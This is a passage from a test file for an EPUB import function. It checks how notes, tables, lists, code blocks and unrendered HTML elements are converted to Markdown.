  ])('writes a description out as plain text: %s', async (_case, description, text) => {
    expect((await read({ ...NOVEL, description })).description).toBe(text);
  });
});

describe('importEpub: notes of every kind', () => {
  it.each([
    ['epub:type="endnote"', 'epub:type="noteref"'],
    ['epub:type="rearnote"', 'epub:type="noteref"'],
    ['epub:type="note"', 'epub:type="noteref"'],
    ['role="doc-footnote"', 'role="doc-noteref"'],
    ['role="doc-endnote"', 'role="doc-noteref"'],
  ])('takes a note marked %s, referred to by %s, to the chapter end', async (note, reference) => {
    const book = await read({
      version: 3,
      title: 'Notes',
      chapters: [
        {
          file: 'a.xhtml',
          tocTitle: 'A',
          body: `<p>Said.<a ${reference} href="#n">1</a></p><aside ${note} id="n"><p>The note.</p></aside><p>After.</p>`,
        },
      ],
    });
    const markdown = book.chapters[0].chapter.content;
    expect(markdown).toContain('Said.[^1]');
    expect(markdown).toMatch(/After\.\n+\[\^1\]: The note\.\n?$/);
  });
});

/** The containers of text that stand as blocks of their own. */
const CONTAINERS = [
  ...['address', 'article', 'aside', 'center', 'dd', 'dir', 'dl', 'dt', 'fieldset', 'figcaption', 'figure'],
  ...['footer', 'header', 'hgroup', 'main', 'menu', 'nav', 'output', 'section'],
];

describe('importEpub: what the content keeps and what goes with its text', () => {
  it.each([
    [
      'emphasis, struck text and code',
      '<p><i>a</i> <b>b</b> <del>c</del> <s>d</s> <strike>e</strike> <code>f</code></p>',
      '*a* **b** ~~c~~ ~~d~~ ~~e~~ `f`\n',
    ],
    ['headings of every level', '<h3>C</h3><h4>D</h4><h5>E</h5><h6>F</h6>', '### C\n\n#### D\n\n##### E\n\n###### F\n'],
    ['line breaks and rules', '<p>a<br/>b</p><hr/><p>c</p>', 'a  \nb\n\n---\n\nc\n'],
    ['lists, numbered from their start', '<ul><li>x</li></ul><ol start="4"><li>y</li></ol>', '- x\n\n4. y\n'],
    [
      'a table in its parts, aligned by its header',
      '<table><caption>Cap</caption><thead><tr><th align="right">H</th><th>I</th></tr></thead>' +
        '<tbody><tr><td>1</td><td>2</td></tr></tbody><tfoot><tr><td>F</td><td>G</td></tr></tfoot></table>',
      'Cap\n\n| H | I |\n| --: | --- |\n| 1 | 2 |\n| F | G |\n',
    ],
    [
      'a code block in its language',
      '<pre><code class="language-js">let a = 1;</code></pre>',
      '```js\nlet a = 1;\n```\n',
    ],
    [
      'what is drawn, played, chosen or never shown, text and all',
      '<p>Kept.</p><template>T1</template><noscript>T2</noscript><noembed>T3</noembed><noframes>T4</noframes>' +
        '<title>T5</title><frameset><frame/>T6</frameset><embed/><applet>T7</applet><audio>T8</audio>' +
        '<math><mi>T9</mi></math><select><option>T10</option></select>',
      'Kept.\n',
    ],
    [
      'the text between containers a paragraph apart from theirs',
      CONTAINERS.map((name, n) => `${n}<${name}>${name}</${name}>`).join('') + 'end',
      CONTAINERS.map((name, n) => `${n}\n\n${name}\n\n`).join('') + 'end\n',
    ],
    ['a bullet list of items, tight', '<ul><li>x</li><li>y</li></ul>', '- x\n- y\n'],
    [
      'a table headed by its header however late it comes',
      '<table><tbody><tr><td>1</td></tr></tbody><thead><tr><th>H</th></tr></thead></table>',
      '| H |\n| --- |\n| 1 |\n',
    ],
    [
      'a table with no header cells, aligned by its first row',
      '<table><tr><td align="center">a</td><td align="left">b</td></tr><tr><td>1</td><td>2</td></tr></table>',
      '| a | b |\n| :-: | :-- |\n| 1 | 2 |\n',
    ],
    ['the choices of a list that is never shown', '<p>Kept.</p><datalist><option>T</option></datalist>', 'Kept.\n'],
    [
      'definitions and figures as paragraphs',
      '<dl><dt>Term</dt><dd>Def</dd></dl><figure><p>In it</p><figcaption>Cap</figcaption></figure>',
      'Term\n\nDef\n\nIn it\n\nCap\n',
    ],
  ])('%s', async (_case, body, markdown) => {
    const book = await read({
      version: 3,
      title: 'Kinds',
      chapters: [{ file: 'a.xhtml', tocTitle: 'A', body: `<p>Start.</p>${body}` }],
    });
    expect(book.chapters[0].chapter.content).toBe(`Start.\n\n${markdown}`);
  });
});
